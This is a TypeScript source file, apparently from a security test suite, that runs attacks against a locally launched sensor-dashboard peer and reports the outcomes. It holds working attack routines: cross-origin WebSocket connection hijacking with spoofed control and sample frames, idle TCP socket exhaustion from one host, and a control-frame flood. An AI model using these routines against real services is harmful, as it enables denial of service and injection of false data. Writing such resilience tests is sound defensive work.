import { spawn } from "node:child_process";
import { mkdtemp, rm } from "node:fs/promises";
import { tmpdir } from "node:os";
import path from "node:path";
import { setTimeout as sleep } from "node:timers/promises";
import type { Socket } from "node:net";
import type { WebSocket } from "ws";
import type { Launch } from "../processes/AttackedPeer";
import { Bundle } from "../processes/Bundle";
import { say } from "./findings";
import { hello, samplesFrame } from "./frames";
import { FOREIGN, OTHER_HOSTS, Target } from "./Target";

/** The rows of a CSV body whose values are the given ones, and all its rows. */
function rowsWithValues(csv: string, values: string): { marked: number; rows: number } {
  const [header = "", ...rows] = csv.split("\r\n").filter(Boolean);
  const first = header.split(",").indexOf("v0");
  const width = values.split(",").length;
  const marked = rows.filter(
    (row) =>
      row
        .split(",")
        .slice(first, first + width)
        .join(",") === values,
  ).length;
  return { marked, rows: rows.length };
}

export async function takeover(launch: Launch): Promise<void> {
  const peer = await launch();
  const target = Target.at(peer.url);
  say("## 1. Slots taken from another origin");
  const board = await target.dashboard();
  const tries = await Promise.all([
    ...Array.from({ length: 64 }, () => target.ws("/", { origin: FOREIGN })),
    ...Array.from({ length: 16 }, () => target.ws("/samples", { origin: FOREIGN })),
  ]);
  const held = tries.filter((t): t is WebSocket => typeof t !== "number");
  say(`foreign origin: ${held.length} of 80 sockets opened (64 on /, 16 on /samples)`);
  for (const socket of held.slice(0, 64)) {
    if (socket.url.endsWith("/samples")) continue;
    socket.send('{"id":"attacker"}');
    socket.send('{"id":"attacker", "frequency":123456}');
  }
  for (const socket of held.filter((s) => s.url.endsWith("/samples")).slice(0, 1)) {
    socket.send(hello({ device: "attacker" }));
    for (let i = 0; i < 200; i++) socket.send(samplesFrame(i * 1000, 1000, [6, 6, 6]));
  }
  await sleep(1500);
  const app = await target.ws("/", { origin: target.own });
  say(`the app's control connection: ${typeof app === "number" ? `refused ${app}` : "open"}`);
  if (typeof app !== "number") {
    app.send(`{"id":"${target.host}"}`);
    app.send(`{"id":"${target.host}", "frequency":10}`);
  }
  const phone = await target.ws("/samples", { origin: target.own });
  say(`the app's sample stream: ${typeof phone === "number" ? `refused ${phone}` : "open"}`);
  if (typeof phone !== "number") {
    phone.send(hello({ device: target.host }));
    phone.send(samplesFrame(0, 100));
  }
  await sleep(1000);
  const control = (board.last("control") as { control: { id: string; frequency: number } | null } | undefined)?.control;
  say(`dashboard shows as the app: ID ${control?.id ?? "(none)"}, ${control?.frequency ?? "–"} Hz`);
  const csv = rowsWithValues((await target.http("/samples.csv")).body, "6,6,6");
  say(`CSV: ${csv.marked} of ${csv.rows} rows the attacker's`);
  for (const socket of held) socket.terminate();
  if (typeof app !== "number") app.terminate();
  if (typeof phone !== "number") phone.terminate();

  // Programs (no Origin) that never shake hands, from three addresses.
  const idle = await Promise.all(Array.from({ length: 64 }, (_, i) => target.ws("/", {}, OTHER_HOSTS[i % 3])));
  say(
    `idle programs from 3 addresses: ${idle.filter((s) => typeof s !== "number").length} of 64 control sockets opened`,
  );
  await sleep(1000);
  const late = await target.ws("/", { origin: target.own });
  say(`the app 1 s later: ${typeof late === "number" ? `refused ${late}` : "open"}`);
  for (const socket of idle) if (typeof socket !== "number") socket.terminate();
  if (typeof late !== "number") late.terminate();
  board.socket.terminate();
  await peer.stop();
}

/** Holds `count` TCP connections from one address that never send a byte, opening a new one as each closes. */
function idleSockets(target: Target, count: number, from: string): { stop: () => void; closed: () => number } {
  let stopped = false;
  let closed = 0;
  const open = new Set<Socket>();
  const one = (): void => {
    if (stopped) return;
    const socket = target.tcp(from);
    open.add(socket);
    socket.on("close", () => {
      open.delete(socket);
      closed++;
      // Not at once: a refused socket would spin.
      setTimeout(one, 100);
    });
  };
  for (let i = 0; i < count; i++) one();
  return {
    stop: () => {
      stopped = true;
      for (const socket of open) socket.destroy();
    },
    closed: () => closed,
  };
}

export async function idle(launch: Launch): Promise<void> {
  say("## 5. Idle TCP sockets from one host");
  const certDir = await mkdtemp(path.join(tmpdir(), "attacks-cert-"));
  try {
    for (const secure of [false, true]) {
      const peer = await launch(secure ? ["--tls"] : [], { XDG_CONFIG_HOME: certDir });
      const target = Target.at(peer.url);
      const board = await target.dashboard();
      say(await target.meanwhile(`${secure ? "TLS, " : ""}no attack`, 3));
      const attack = idleSockets(target, 256, OTHER_HOSTS[0]);
      await sleep(1000);
      say(
        await target.meanwhile(
          `${secure ? "TLS, " : ""}256 idle sockets from one host, each reopened as it closes, 20 s`,
          20,
        ),
      );
      say(`  the peer closed ${attack.closed()} idle sockets meanwhile; ${peer.rssMB} MB`);
      attack.stop();
      board.socket.terminate();
      await peer.stop();
    }
  } finally {
    await rm(certDir, { recursive: true, force: true });
  }
}

export async function flood(launch: Launch): Promise<void> {
  say("## 9. Small control frames as fast as they go");
  const peer = await launch();
  const target = Target.at(peer.url);
  const board = await target.dashboard();
  say(await target.meanwhile("no attack", 3));
  const url = `ws://${target.hostHeader}/`;
  const flooder = spawn(process.execPath, [await Bundle.of("flooder.ts"), url, OTHER_HOSTS[0], "20"], {
    stdio: ["ignore", "pipe", "ignore"],
  });
  let out = "";
  flooder.stdout!.on("data", (chunk: Buffer) => (out += String(chunk)));
  await sleep(2000);
  say(await target.meanwhile("4 control connections from one host sending frequency frames", 10));
  await new Promise((resolve) => flooder.once("exit", resolve));
  say(`  the flooder wrote ${Number(out.trim()).toLocaleString("en")} frames in 20 s; ${peer.rssMB} MB`);
  board.socket.terminate();
  await peer.stop();
}
